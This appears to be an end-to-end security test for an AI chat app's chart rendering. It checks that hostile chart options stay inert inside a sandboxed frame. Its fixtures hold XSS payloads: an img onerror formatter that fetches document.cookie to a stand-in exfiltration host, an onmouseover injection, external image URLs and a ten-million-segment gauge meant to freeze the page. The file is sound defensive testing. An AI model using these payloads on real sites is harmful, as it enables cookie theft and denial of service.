// Hostile chart options in an answer of the assistant, in the real host: the chart draws in its
// sandboxed frame without running the option's script, reaching the bridge, fetching from
// outside or moving the window, and an option large enough to freeze the page is refused. Label
// templates and rich text styles are drawn as canvas text; the frame's own sanitising drops the
// rest even when the page's is skipped.
import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { Frame, Page, Request } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { DevServer } from '../../devserver/src/server';
import {
  aiRows,
  API_BASE,
  APP_ORIGIN,
  type AppRun,
  askAssistant,
  shot,
  startApp,
  startTestDevServer,
  until,
} from './harness';
import { openMyAi, signInByAutoLogin, startPrivateConversation } from './steps';

const EXFIL = 'https://exfil.invalid';

// Every way an option could run script or fetch: the tooltip's HTML formatter first.
const HOSTILE = {
  tooltip: {
    trigger: 'axis',
    renderMode: 'html',
    formatter: `<img src=x onerror="window.__chartPwned=1;fetch('${EXFIL}/t?'+document.cookie)">`,
    extraCssText: `background:url(${EXFIL}/css.png)`,
  },
  backgroundColor: { image: `${EXFIL}/bg.png`, repeat: 'repeat' },
  graphic: [{ type: 'image', style: { image: `${EXFIL}/graphic.png`, width: 40, height: 40 } }],
  legend: { icon: `image://${EXFIL}/icon.png` },
  xAxis: { type: 'category', data: ['周一', '周二', '周三', '周四'] },
  yAxis: { type: 'value' },
  series: [
    {
      name: '完成',
      type: 'bar',
      data: [3, 5, 2, 6],
      // A rich style's image background would be fetched: it is dropped, the template stays.
      label: {
        show: true,
        formatter: '{pic|{c}}',
        rich: { pic: { backgroundColor: { image: `${EXFIL}/rich.png` }, width: 30 } },
      },
    },
    { name: '趋势', type: 'line', symbol: `image://${EXFIL}/symbol.png`, symbolSize: 20, data: [2, 4, 3, 5] },
  ],
};
const GAUGE = '{"series":[{"type":"gauge","splitNumber":10000000}]}';

/** A bar chart whose bars are labelled by `label`, over an axis of percentages. */
const labelled = (label: Record<string, unknown>) => ({
  // Drawn in one frame, so what the canvas got is the whole chart once.
  animation: false,
  xAxis: { type: 'category', data: ['甲', '乙'] },
  yAxis: { type: 'value', max: 50, axisLabel: { formatter: '{value}%' } },
  series: [{ type: 'bar', data: [17, 43], label: { show: true, position: 'top', ...label } }],
});

/** One text the chart drew on its canvas, with the colour it was filled with. */
interface Drawn {
  text: string;
  fill: string;
}

let server: DevServer;
let home: string;
let app: AppRun;
const requests: string[] = [];
let mainNavigations = 0;

/** The URLs a page may fetch: its own files, the API and in-document schemes. */
function isOwn(url: string): boolean {
  return (
    url.startsWith(`${APP_ORIGIN}/`) ||
    url.startsWith(`${API_BASE}/`) ||
    url.startsWith(API_BASE.replace('http', 'ws')) ||
    /^(data|blob|about):/.test(url)
  );
}

async function chartFrame(page: Page): Promise<Frame> {
  const handle = await aiRows(page)
    .last()
    .locator('iframe.msg-chart-frame')
    .elementHandle({ timeout: 20_000 });
  return until('the chart frame', async () => (await handle?.contentFrame()) ?? null);
}

beforeAll(async () => {
  server = await startTestDevServer();
  home = mkdtempSync(join(tmpdir(), 'zv-chart-e2e-'));
  app = await startApp({ env: { ZUROVUZED_DEV_AUTO_LOGIN: '1' }, configHome: home });
  const { page } = app;
  page.on('request', (request: Request) => void requests.push(request.url()));
  page.on('framenavigated', (frame) => {
    if (frame === page.mainFrame()) mainNavigations++;
  });
  await signInByAutoLogin(page);
  await openMyAi(page);
  await startPrivateConversation(page);
  await askAssistant(page, '总结本周进展');
  mainNavigations = 0;
});

afterAll(async () => {
  await app?.stop().catch(() => undefined);
  await server?.close();
  if (home) rmSync(home, { recursive: true, force: true });
});

describe('hostile chart options end to end', () => {
  it('draws the tooltip payload in its frame and hovering it runs nothing, calls nothing, fetches nothing', async () => {
    const { page } = app;
    const url = page.url();
    await askAssistant(page, `#回显图表 ${JSON.stringify(HOSTILE)}`);
    const block = aiRows(page).last().locator('.msg-chart-block');
    await block.locator('[data-testid="chart-area"][data-drawn]').waitFor({ timeout: 20_000 });
    const frame = await chartFrame(page);
    const canvas = frame.locator('canvas').first();
    await canvas.waitFor();
    expect(await canvas.evaluate((c: HTMLCanvasElement) => c.clientHeight)).toBe(320);

    // Across the plot, where the axis tooltip would show the formatter's HTML.
    const box = await block.boundingBox();
    expect(box).not.toBeNull();
    for (let i = 1; i <= 12; i++) {
      await page.mouse.move(box!.x + (box!.width * i) / 13, box!.y + box!.height / 2, { steps: 4 });
    }
    // Whatever the tooltip shows is drawn on the canvas, not as elements of the frame's document.
    expect(await frame.locator('img').count()).toBe(0);
    expect(await frame.evaluate(() => document.getElementById('chart')?.innerHTML)).not.toMatch(
      /onerror|<img/,
    );

    for (const f of page.frames()) {
      expect(
        await f.evaluate(() => (window as unknown as { __chartPwned?: number }).__chartPwned),
      ).toBeUndefined();
    }

    // The frame has no bridge; the adapter's binding, if it reaches the frame, refuses it.
    const fromFrame = await frame.evaluate(async () => {
      const win = window as unknown as Record<string, unknown>;
      const binding = win.__zurovuzedInvoke as
        ((op: string, args: unknown[]) => Promise<unknown>) | undefined;
      let call = 'absent';
      if (typeof binding === 'function') {
        call = await binding('session.load', []).then(
          (value) => `answered ${JSON.stringify(value)}`,
          () => 'refused',
        );
      }
      let parentBridge = 'unreachable';
      try {
        parentBridge = typeof (window.parent as unknown as Record<string, unknown>).zurovuzed;
      } catch {
        // A cross-origin parent: reading its globals throws.
      }
      return { bridge: typeof win.zurovuzed, call, parentBridge, origin: window.origin };
    });
    expect(fromFrame).toEqual({
      bridge: 'undefined',
      call: expect.stringMatching(/^(absent|refused)$/),
      parentBridge: 'unreachable',
      origin: 'null',
    });

    expect(requests.filter((r) => !isOwn(r))).toEqual([]);
    expect(requests.some((r) => r.includes('exfil'))).toBe(false);
    expect(page.url()).toBe(url);
    expect(mainNavigations).toBe(0);
    // The rest of the conversation is still there.
    await page.locator('.msg-row', { hasText: '总结本周进展' }).first().waitFor();
    expect(await aiRows(page).count()).toBe(2);
  });

  it('refuses the gauge of ten million segments with the error block, and the page goes on', async () => {
    const { page } = app;
    await askAssistant(page, `#回显图表 ${GAUGE}`);
    const block = aiRows(page).last().locator('.msg-chart-block');
    const error = block.locator('.msg-chart-error');
    await error.waitFor();
    expect(await error.locator('p').textContent()).toBe('图表配置无法解析：分段数 10000000 超过上限 100');
    expect((await error.locator('code').textContent())?.trim()).toBe(GAUGE);
    expect(await block.locator('iframe').count()).toBe(0);
    // The page still answers and takes the next question.
    expect(await page.evaluate(() => 1 + 1)).toBe(2);
    await askAssistant(page, '谢谢');
    expect(await aiRows(page).count()).toBe(4);
  });

  it('draws label templates and rich styles as canvas text, and the frame drops the rest on its own', async () => {
    const { page } = app;
    // A conversation of its own: the timeline above holds charts enough to leave the window.
    await startPrivateConversation(page);
    await askAssistant(page, `#回显图表 ${JSON.stringify(labelled({ formatter: '{c}%' }))}`);
    const block = aiRows(page).last().locator('.msg-chart-block');
    await block.locator('[data-testid="chart-area"][data-drawn]').waitFor({ timeout: 20_000 });
    const frame = await chartFrame(page);
    await frame.locator('canvas').first().waitFor();
    await block.scrollIntoViewIfNeeded();
    await shot(page, 'chart-percent-labels', true);
    await block.screenshot({ path: join(tmpdir(), 'zurovuzed-chart-percent-labels-block.png') });

    // Every text the frame draws from now on, as the canvas gets it.
    await frame.evaluate(() => {
      const drawn: { text: string; fill: string }[] = [];
      (window as unknown as { __drawn: typeof drawn }).__drawn = drawn;
      const fillText = CanvasRenderingContext2D.prototype.fillText;
      CanvasRenderingContext2D.prototype.fillText = function (text, x, y, maxWidth) {
        drawn.push({ text, fill: typeof this.fillStyle === 'string' ? this.fillStyle : 'pattern' });
        fillText.call(this, text, x, y, maxWidth);
      };
    });
    /** Draws `option` in the frame as its parent would, skipping the page's own sanitising. */
    const drawInFrame = async (option: unknown): Promise<Drawn[]> => {
      await frame.evaluate(() => ((window as unknown as { __drawn: Drawn[] }).__drawn.length = 0));
      await block.evaluate(
        (el, message) => {
          el.querySelector('iframe')?.contentWindow?.postMessage(message, '*');
        },
        { kind: 'chart-draw', option, theme: 'light' },
      );
      return until('the chart drawn again', async () => {
        const texts = await frame.evaluate(() => (window as unknown as { __drawn: Drawn[] }).__drawn);
        // The axis is drawn with the bars; its top label comes last of the axis labels.
        return texts.some((t) => t.text === '50%') && texts.some((t) => /17|43/.test(t.text)) ? texts : null;
      });
    };
    const barLabels = (texts: Drawn[]) => texts.filter((t) => /17|43/.test(t.text));

    for (const { label, shown, fill } of [
      { label: { formatter: '{c}%' }, shown: ['17%', '43%'] },
      { label: { formatter: '{b}: {c}' }, shown: ['甲: 17', '乙: 43'] },
      {
        label: { formatter: '{v|{c} 件}', rich: { v: { color: '#d03050', fontSize: 16, padding: [2, 4] } } },
        shown: ['17 件', '43 件'],
        fill: '#d03050',
      },
      {
        label: {
          formatter: '{v|{c}}',
          rich: { v: { color: '#1f4fc9', backgroundColor: { image: `${EXFIL}/frame-rich.png` } } },
        },
        shown: ['17', '43'],
        fill: '#1f4fc9',
      },
      // Dropped by the frame: the bars keep their plain value labels.
      { label: { formatter: '<b onmouseover="window.__chartPwned=1">{c}</b>' }, shown: ['17', '43'] },
      { label: { formatter: 'function (v) { return v.value + "%"; }' }, shown: ['17', '43'] },
      { label: { formatter: `{c}${'。'.repeat(600)}` }, shown: ['17', '43'] },
      { label: { formatter: '{c}', renderMode: 'html', rich: 'color:red' }, shown: ['17', '43'] },
    ]) {
      const texts = await drawInFrame(labelled(label));
      expect([...new Set(barLabels(texts).map((t) => t.text))]).toEqual(shown);
      if (fill) for (const t of barLabels(texts)) expect(t.fill.toLowerCase()).toBe(fill);
      // The axis' own template, every time.
      expect(texts.filter((t) => t.text.endsWith('%')).length).toBeGreaterThanOrEqual(2);
    }
    expect(await frame.locator('b, img').count()).toBe(0);
    for (const f of page.frames()) {
      expect(
        await f.evaluate(() => (window as unknown as { __chartPwned?: number }).__chartPwned),
      ).toBeUndefined();
    }
    expect(requests.filter((r) => !isOwn(r))).toEqual([]);
    // The block itself still shows a chart, not an error.
    expect(await block.locator('.msg-chart-error').count()).toBe(0);
  });
});
